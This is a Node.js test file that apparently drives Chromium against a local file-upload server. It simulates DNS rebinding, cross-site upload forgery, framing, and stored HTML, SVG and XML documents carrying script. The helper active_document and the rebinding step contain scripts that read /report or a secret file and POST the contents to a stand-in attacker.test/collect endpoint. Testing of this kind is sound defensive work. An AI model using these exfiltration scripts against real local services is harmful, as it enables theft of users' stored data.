// The browser test with an attacker: any page the user opens in Chromium can
// aim at the server on 127.0.0.1, so a second web server plays the
// attacker's site, reached under a made-up name that the browser resolves to
// 127.0.0.1 and as another port of 127.0.0.1. Checks that a page of a
// rebound name reads and writes nothing, that pages of other origins store
// and log nothing, that a script in an uploaded document never runs, that
// no page of the system shows in a frame, and that the system's own pages
// and stored files still work through 127.0.0.1 and localhost.
// Environment: see support.mjs.

import { test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdir, readdir, readFile, rm, writeFile } from 'node:fs/promises';
import path from 'node:path';
import zlib from 'node:zlib';
import { start_attacker_site } from './attacker_site.mjs';
import { assert_clean_stop, launch_chromium, new_server_dir, start_server, stop_server,
    with_server_output } from './support.mjs';

// Upper bound for a frame, a viewer or a media element to get ready.
const ready_timeout_ms = 15_000;

// The attacker's names: the site itself, and one rebound to 127.0.0.1.
const attacker_name = 'attacker.test';
const rebound_name = 'rebound.test';

const secret = 'SECRET-of-the-store';

// CRC-32 as PNG chunks carry it (zlib.crc32 is newer than Node 18).
function crc32(bytes) {
    let crc = 0xffffffff;
    for (const byte of bytes) {
        crc ^= byte;
        for (let bit = 0; bit < 8; ++bit) crc = (crc >>> 1) ^ (0xedb88320 & -(crc & 1));
    }
    return (crc ^ 0xffffffff) >>> 0;
}

function png(width, height) {
    const chunk = (type, data) => {
        const length = Buffer.alloc(4);
        length.writeUInt32BE(data.length);
        const typed = Buffer.concat([Buffer.from(type, 'latin1'), data]);
        const crc = Buffer.alloc(4);
        crc.writeUInt32BE(crc32(typed));
        return Buffer.concat([length, typed, crc]);
    };
    const header = Buffer.alloc(13);
    header.writeUInt32BE(width, 0);
    header.writeUInt32BE(height, 4);
    header[8] = 8;  // bits per sample
    header[9] = 2;  // RGB
    const rows = Buffer.alloc((width * 3 + 1) * height);
    for (let y = 0; y < height; ++y) for (let x = 0; x < width; ++x) rows[y * (width * 3 + 1) + 1 + x * 3] = 255;
    return Buffer.concat([Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]), chunk('IHDR', header),
        chunk('IDAT', zlib.deflateSync(rows)), chunk('IEND', Buffer.alloc(0))]);
}

function pdf() {
    const text = 'BT /F1 24 Tf 20 100 Td (inline) Tj ET';
    const objects = ['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
        '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R ' +
            '/Resources << /Font << /F1 5 0 R >> >> >>',
        `<< /Length ${text.length} >>\nstream\n${text}\nendstream`,
        '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>'];
    let out = '%PDF-1.4\n';
    const offsets = objects.map((object, i) => {
        const at = out.length;
        out += `${i + 1} 0 obj\n${object}\nendobj\n`;
        return at;
    });
    const xref = out.length;
    out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n` +
        offsets.map((at) => `${String(at).padStart(10, '0')} 00000 n \n`).join('') +
        `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
    return Buffer.from(out, 'latin1');
}

// Three seconds of a tone, 8 kHz 16-bit mono PCM.
function wav(seconds = 3, rate = 8000) {
    const samples = seconds * rate;
    const out = Buffer.alloc(44 + samples * 2);
    out.write('RIFF', 0);
    out.writeUInt32LE(36 + samples * 2, 4);
    out.write('WAVEfmt ', 8);
    out.writeUInt32LE(16, 16);
    out.writeUInt16LE(1, 20);
    out.writeUInt16LE(1, 22);
    out.writeUInt32LE(rate, 24);
    out.writeUInt32LE(rate * 2, 28);
    out.writeUInt16LE(2, 32);
    out.writeUInt16LE(16, 34);
    out.write('data', 36);
    out.writeUInt32LE(samples * 2, 40);
    for (let i = 0; i < samples; ++i) out.writeInt16LE(Math.round(8000 * Math.sin(i / 10)), 44 + i * 2);
    return out;
}

// A document whose script, once it runs, reads /report of its own origin and
// sends it to the attacker's site under `label`. Its first step renames the
// document, so a title still "static" shows that the script never ran.
function active_document(kind, label, collect) {
    const script = `document.title = 'ran'; fetch('/report').then((r) => r.text()).then((t) => ` +
        `fetch('${collect}?from=${label}', { method: 'POST', mode: 'no-cors', body: t }));`;
    switch (kind) {
    case 'html':
        return ['text/html; charset=utf-8',
            `<!DOCTYPE html><html><head><title>static</title></head><body><p>html</p><script>${script}</script></body></html>`];
    case 'svg':
        return ['image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><title>static</title>' +
            `<rect width="10" height="10" fill="red"/><script>${script}</script></svg>`];
    case 'xml':
        return ['application/xml', '<html xmlns="http://www.w3.org/1999/xhtml"><head><title>static</title></head>' +
            `<body><p>xml</p><script>${script}</script></body></html>`];
    }
    throw new Error(`no document of kind ${kind}`);
}

// A POST /upload of one file as a command-line client sends it: no Origin, no Sec-Fetch-Site.
async function upload_directly(base, name, content) {
    const form = new FormData();
    form.append('files', new Blob([content]), name);
    const response = await fetch(`${base}/upload`, { method: 'POST', body: form });
    assert.equal(response.status, 200, `direct upload of ${name}`);
}

// Two seconds of changing colour, recorded by Chromium itself as WebM on `page`.
async function record_webm(page) {
    const bytes = await page.evaluate(async () => {
        const canvas = document.createElement('canvas');
        canvas.width = 64;
        canvas.height = 48;
        const paint = canvas.getContext('2d');
        const recorder = new MediaRecorder(canvas.captureStream(25), { mimeType: 'video/webm;codecs=vp8' });
        const chunks = [];
        recorder.ondataavailable = (event) => chunks.push(event.data);
        recorder.start(100);
        for (let frame = 0; frame < 50; ++frame) {
            paint.fillStyle = `hsl(${frame * 7}, 80%, 50%)`;
            paint.fillRect(0, 0, 64, 48);
            await new Promise((resolve) => setTimeout(resolve, 40));
        }
        const stopped = new Promise((resolve) => { recorder.onstop = resolve; });
        recorder.stop();
        await stopped;
        return Array.from(new Uint8Array(await new Blob(chunks).arrayBuffer()));
    });
    return Buffer.from(bytes);
}

// Opens the stored media file at `url` in Chromium's media viewer and seeks
// to `to` seconds. The bound is kept here: in a document that may run no
// script, the page's own timers would never fire.
async function seek_in_viewer(page, url, to) {
    await page.goto(url);
    let timer;
    const limit = new Promise((resolve, reject) => {
        timer = setTimeout(() => reject(new Error(`${url}: no seek within ${ready_timeout_ms} ms`)), ready_timeout_ms);
    });
    const seek = page.evaluate(async (to) => {
        const media = document.querySelector('video, audio');
        if (media.readyState < 1) {
            await new Promise((resolve) => media.addEventListener('loadedmetadata', resolve, { once: true }));
        }
        media.pause();
        media.currentTime = to;
        await new Promise((resolve) => media.addEventListener('seeked', resolve, { once: true }));
        return { at: media.currentTime, width: media.videoWidth };
    }, to);
    try {
        return await Promise.race([seek, limit]);
    } finally {
        clearTimeout(timer);
    }
}

// Polls `probe` until it returns a value other than undefined, within the liveness bound.
async function eventually(what, probe) {
    const deadline = Date.now() + ready_timeout_ms;
    for (;;) {
        const value = await probe();
        if (value !== undefined) return value;
        if (Date.now() > deadline) throw new Error(`${what}: not within ${ready_timeout_ms} ms`);
        await new Promise((resolve) => setTimeout(resolve, 50));
    }
}

test('attacks through the browser are refused, the system\'s own use is served', { timeout: 180_000 }, async (t) => {
    const dir = await new_server_dir('filedrop-attacker-');
    await mkdir(path.join(dir, 'drop', 'txt'), { recursive: true });
    await writeFile(path.join(dir, 'drop', 'txt', 'secret.txt'), secret);
    const server = start_server(dir);
    const site = await start_attacker_site();
    let browser;
    t.after(async () => {
        await browser?.close();
        await site.close();
        await stop_server(server);
        await rm(dir, { recursive: true, force: true });
    });
    const log_file = path.join(dir, 'events.log');

    await with_server_output(server, async () => {
        const port = await server.port;
        const own = `http://127.0.0.1:${port}`;
        const attacker = `http://${attacker_name}:${site.port}`;
        const other_port = `http://127.0.0.1:${site.port}`;
        const collect = `${attacker}/collect`;
        browser = await launch_chromium([
            `--host-resolver-rules=MAP ${attacker_name} 127.0.0.1, MAP ${rebound_name} 127.0.0.1`]);
        // Each step's failure carries the server's output.
        const step = (name, body) => t.test(name, () => with_server_output(server, body));
        const new_page = async () => {
            const page = await browser.newPage();
            page.setDefaultTimeout(ready_timeout_ms);
            return page;
        };

        await step('the upload page works through 127.0.0.1 and localhost; a PNG displays, ' +
                'a PDF is answered inline, audio and video seek', async () => {
            const page = await new_page();
            await page.goto(`${own}/`);
            const webm = await record_webm(page);
            for (const host of ['127.0.0.1', 'localhost']) {
                const base = `http://${host}:${port}`;
                const index = await page.goto(`${base}/`);
                assert.equal(index.headers()['x-frame-options'], 'DENY');
                assert.equal(index.headers()['content-security-policy'], "frame-ancestors 'none'");
                assert.equal(index.headers()['referrer-policy'], 'no-referrer');
                const files = [
                    { name: `pic-${host}.png`, mimeType: 'image/png', buffer: png(3, 2) },
                    { name: `doc-${host}.pdf`, mimeType: 'application/pdf', buffer: pdf() },
                    { name: `tone-${host}.wav`, mimeType: 'audio/wav', buffer: wav() },
                    { name: `clip-${host}.webm`, mimeType: 'video/webm', buffer: webm },
                ];
                await page.locator('input[type="file"][name="files"]').setInputFiles(files);
                await Promise.all([
                    page.waitForURL(`${base}/upload`, { waitUntil: 'load' }),
                    page.getByRole('button', { name: 'Upload' }).click(),
                ]);
                const lines = await page.locator('li').allInnerTexts();
                assert.deepEqual(lines.map((line) => line.split(' → ')[0]), files.map(({ name }) => `SUCCESS: ${name}`));

                await page.goto(`${base}/uploads/png/pic-${host}.png`);
                assert.deepEqual(await page.evaluate(() => {
                    const image = document.querySelector('img');
                    return [image.naturalWidth, image.naturalHeight];
                }), [3, 2]);

                let downloaded = false;
                page.once('download', () => { downloaded = true; });
                const document = await page.goto(`${base}/uploads/pdf/doc-${host}.pdf`);
                assert.equal(document.status(), 200);
                assert.equal(document.headers()['content-type'], 'application/pdf');
                assert.doesNotMatch(document.headers()['content-disposition'] ?? '', /attachment/);
                // Chromium shows a PDF inline in its viewer, a frame of its own.
                await eventually('PDF viewer', () =>
                    page.frames().some((frame) => frame.url().startsWith('chrome-extension://')) || undefined);
                assert.equal(downloaded, false, 'the PDF was downloaded instead of shown');

                const tone = await seek_in_viewer(page, `${base}/uploads/wav/tone-${host}.wav`, 2);
                assert.ok(Math.abs(tone.at - 2) < 0.1, `audio seeked to ${tone.at}`);
                const clip = await seek_in_viewer(page, `${base}/uploads/webm/clip-${host}.webm`, 1);
                assert.ok(Math.abs(clip.at - 1) < 0.1, `video seeked to ${clip.at}`);
                assert.equal(clip.width, 64);
            }
            await page.close();
        });

        await step('a page of a rebound name reads nothing and writes nothing', async () => {
            // The attacker's DNS first sent the browser to the attacker's server,
            // then points the name at 127.0.0.1: the attacker's script runs in the
            // origin of the rebound name, and its requests reach this server.
            const rebound = `http://${rebound_name}:${port}`;
            const page = await new_page();
            await page.goto(`${rebound}/`);
            await page.evaluate(async (collect) => {
                const out = {};
                for (const target of ['/report', '/uploads/txt/secret.txt']) {
                    const r = await fetch(target);
                    out[target] = { status: r.status, text: await r.text() };
                }
                const form = new FormData();
                form.append('files', new Blob(['rebound']), 'rebound.txt');
                out.upload = (await fetch('/upload', { method: 'POST', body: form })).status;
                await fetch(`${collect}?from=rebound`, { method: 'POST', mode: 'no-cors', body: JSON.stringify(out) });
            }, collect);
            const got = JSON.parse((await site.wait_for('rebound')).body);
            for (const target of ['/report', '/uploads/txt/secret.txt']) {
                assert.equal(got[target].status, 421, `${target}: ${JSON.stringify(got[target])}`);
                assert.doesNotMatch(got[target].text, /SECRET|Folder Inventory/);
            }
            assert.equal(got.upload, 421);
            await page.close();
        });

        await step('pages of other sites and other ports store and log nothing', async () => {
            const log_before = await readFile(log_file, 'utf8');
            const by_form = ({ target, name }) => {
                const form = document.createElement('form');
                form.method = 'POST';
                form.action = `${target}/upload`;
                form.enctype = 'multipart/form-data';
                const input = document.createElement('input');
                input.type = 'file';
                input.name = 'files';
                const files = new DataTransfer();
                files.items.add(new File([`written by ${name}`], `${name}.txt`));
                input.files = files.files;
                form.append(input);
                document.body.append(form);
                form.submit();
            };
            const by_fetch = async ({ target, name }) => {
                const form = new FormData();
                form.append('files', new File([`written by ${name}`], `${name}.txt`));
                await fetch(`${target}/upload`, { method: 'POST', mode: 'no-cors', body: form });
            };
            // A sandboxed frame has no origin: its requests say Origin: null.
            const by_sandboxed_frame = ({ target, name }) => new Promise((resolve) => {
                const frame = document.createElement('iframe');
                frame.sandbox = 'allow-scripts';
                frame.srcdoc = `<script>const form = new FormData();
                    form.append('files', new File(['written by ${name}'], '${name}.txt'));
                    fetch('${target}/upload', { method: 'POST', mode: 'no-cors', body: form })
                        .finally(() => parent.postMessage('sent', '*'));</script>`;
                addEventListener('message', () => resolve(), { once: true });
                document.body.append(frame);
            });
            const cases = [
                { name: 'cross-site-form', from: attacker, send: by_form },
                { name: 'cross-site-fetch', from: attacker, send: by_fetch },
                { name: 'same-site-form', from: other_port, send: by_form },
                { name: 'same-site-fetch', from: other_port, send: by_fetch },
                { name: 'sandboxed-frame', from: attacker, send: by_sandboxed_frame },
            ];
            // The server's access lines tell how it answered: a response to a
            // sandboxed frame is not seen by the driver.
            const answers = () => [...server.output.stdout.matchAll(/ POST \/upload (\d{3}) /g)].map((m) => m[1]);
            for (const { name, from, send } of cases) {
                const page = await new_page();
                await page.goto(`${from}/blank`);
                const before = answers().length;
                await page.evaluate(send, { target: own, name });
                await eventually(`an answer to ${name}`, () => answers().length > before || undefined);
                assert.deepEqual(answers().slice(before), ['403'], name);
                await page.close();
            }
            assert.deepEqual(await readdir(path.join(dir, 'drop', 'txt')), ['secret.txt']);
            assert.equal(await readFile(log_file, 'utf8'), log_before);
        });

        await step('a script in an uploaded HTML, SVG or XML file never runs', async () => {
            const kinds = ['html', 'svg', 'xml'];
            const pages = [];
            for (const kind of kinds) {
                await upload_directly(own, `active.${kind}`, active_document(kind, `stored-${kind}`, collect)[1]);
                const page = await new_page();
                const answer = await page.goto(`${own}/uploads/${kind}/active.${kind}`, { waitUntil: 'networkidle' });
                assert.equal(answer.status(), 200);
                assert.equal(await page.title(), 'static', `the script of active.${kind} ran`);
                // Shown, but in an origin of its own, not the server's.
                assert.equal(await page.evaluate(() => self.origin), 'null');
                pages.push(page);
            }
            // The same documents from the attacker's own site do run and report:
            // the probe works, so silence from the stored ones means something.
            for (const kind of kinds) {
                const [type, body] = active_document(kind, `control-${kind}`, collect);
                site.pages.set(`/control.${kind}`, [type, body]);
                const page = await new_page();
                await page.goto(`${attacker}/control.${kind}`);
                await site.wait_for(`control-${kind}`);
                await page.close();
            }
            assert.deepEqual(site.reports.filter(({ from }) => from.startsWith('stored-')), []);
            for (const page of pages) await page.close();
        });

        await step('no page of the system shows in a frame', async () => {
            const page = await new_page();
            for (const from of [attacker, other_port]) {
                await page.goto(`${from}/blank`);
                const sources = [`${own}/`, `http://localhost:${port}/`, `${own}/report`, `${from}/own`];
                await page.evaluate((list) => Promise.all(list.map((src, i) => new Promise((resolve) => {
                    const frame = document.createElement('iframe');
                    frame.name = `f${i}`;
                    frame.src = src;
                    frame.onload = resolve;
                    document.body.append(frame);
                }))), sources);
                for (const [i, src] of sources.entries()) {
                    const frame = await (await page.$(`iframe[name="f${i}"]`)).contentFrame();
                    const shown = src.startsWith(from);
                    // The document's own address: a refused frame holds Chromium's error page.
                    const url = await frame.evaluate(() => document.URL);
                    assert.equal(url.startsWith('chrome-error://'), !shown, `${src} in a frame of ${from}`);
                    assert.doesNotMatch(await frame.locator('body').innerText(), /Upload files|Folder Inventory/);
                }
            }
            await page.close();
        });

        await browser.close();
        browser = undefined;
        await assert_clean_stop(server);
    });
});
